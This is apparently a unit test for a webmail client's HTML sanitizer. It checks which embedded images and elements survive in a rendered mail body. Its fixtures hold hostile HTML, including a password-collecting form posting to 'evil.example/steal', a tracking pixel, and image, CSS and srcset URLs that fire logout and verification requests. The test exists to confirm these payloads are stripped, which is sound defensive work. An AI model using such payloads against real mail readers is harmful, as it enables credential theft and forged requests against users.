import type { MailMessage } from '../api/clients/mail-types';
import { AppConfig } from '../core/config/app-config';
import { attachmentAddresses, mailBodyHtml } from './mail-body';

const MESSAGE_ID = '6f1c2b7a-1111-4222-8333-444455556666';
const message: MailMessage = {
  messageId: MESSAGE_ID,
  body: '',
  files: [{ fileId: 7, fileName: 'תמונה מהטיול.png' }],
};
const own = attachmentAddresses(message)[0];
const api = AppConfig.TivrenApiUrl;

describe('a mail body as the reader sees it', () => {
  it('names its own attachments by their download addresses', () => {
    expect(own).toBe(
      `${api}mail/messages/${MESSAGE_ID}/files/7/download/${encodeURIComponent('תמונה מהטיול.png')}`,
    );
    expect(attachmentAddresses({ ...message, messageId: undefined })).toEqual([]);
  });

  it.each([
    ['its own attachment', `<img src="${own}" alt="טיול">`, true],
    [
      'its own attachment, the address relative',
      `<img src="${own.replace(/^.*?\/api\//, '/api/')}">`,
      true,
    ],
    ['a data image', '<img src="data:image/png;base64,iVBORw0KGgo=">', true],
    ['a pasted image', '<img src="blob:http://localhost/6a1b-22">', true],
    ['a sign-out of the reader', '<img src="/api/logout">', false],
    ['a code check in her name', `<img src="${api}user/verify/email/000001">`, false],
    [
      'another message’s attachment',
      `<img src="${own.replace(MESSAGE_ID, 'a'.repeat(8) + MESSAGE_ID.slice(8))}">`,
      false,
    ],
    ['another site', '<img src="https://tracker.example/pixel.gif">', false],
    ['a data address that is no image', '<img src="data:text/html,<b>x</b>">', false],
  ])('%s (%s): shown %s', (_, html, shown) => {
    const doc = new DOMParser().parseFromString(
      mailBodyHtml(`<p>א</p>${html}`, message),
      'text/html',
    );
    expect(doc.querySelectorAll('img').length).toBe(shown ? 1 : 0);
    expect(doc.body.textContent).toBe('א');
  });

  it('loses forms, their controls and everything else that would fetch an address', () => {
    const html = mailBodyHtml(
      '<form action="https://evil.example/steal"><p>הזינו סיסמה</p>' +
        '<input type="password" name="pw"><select><option>א</option></select>' +
        '<textarea>x</textarea><button formaction="/api/logout">שלח</button></form>' +
        '<table background="/api/logout"><tr><td style="color: red; background-image: url(/api/logout)">ת</td></tr></table>' +
        '<div style="background: url(\'/api/logout\')">ד</div>' +
        '<video src="/api/logout" poster="/api/logout"></video><style>p { background: url(/api/logout) }</style>' +
        '<img srcset="/api/logout 2x" src="data:image/png;base64,iVBORw0KGgo=">',
      message,
    );
    expect(html).not.toMatch(
      /<form|<input|<select|<textarea|<button|<video|<style|srcset|background=|url\(|\/api\/logout/i,
    );
    expect(html).toContain('הזינו סיסמה');
    expect(html).toContain('color: red');
  });
});
